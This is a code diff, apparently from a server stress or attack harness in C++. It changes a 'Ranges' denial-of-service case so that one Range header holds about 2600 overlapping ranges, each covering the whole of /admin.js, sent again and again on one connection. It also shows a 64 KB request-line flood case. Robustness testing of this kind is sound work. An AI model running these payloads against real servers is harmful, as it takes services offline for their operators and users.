@@ -129,8 +129,9 @@ inline Outcome attack(Kind kind, const std::string& source, int port, const std:
         case Kind::RequestLine:
             return flood(source, port, "GET /", std::string(64 * 1024, 'c'), limit, time);
         case Kind::Ranges: {
-            std::string ranges = "Range: bytes=0-0";
-            for (int i = 1; i < 2600; ++i) ranges += "," + std::to_string(i) + "-" + std::to_string(i);
+            // 7.8 KB of ranges, each of them the whole script.
+            std::string ranges = "Range: bytes=0-";
+            for (int i = 1; i < 2600; ++i) ranges += ",0-";
             // The same request again and again on one connection, as long as the server answers.
             std::string request = "GET /admin.js HTTP/1.1\r\n" + hostLine + ranges + "\r\n\r\n";
             Outcome out;
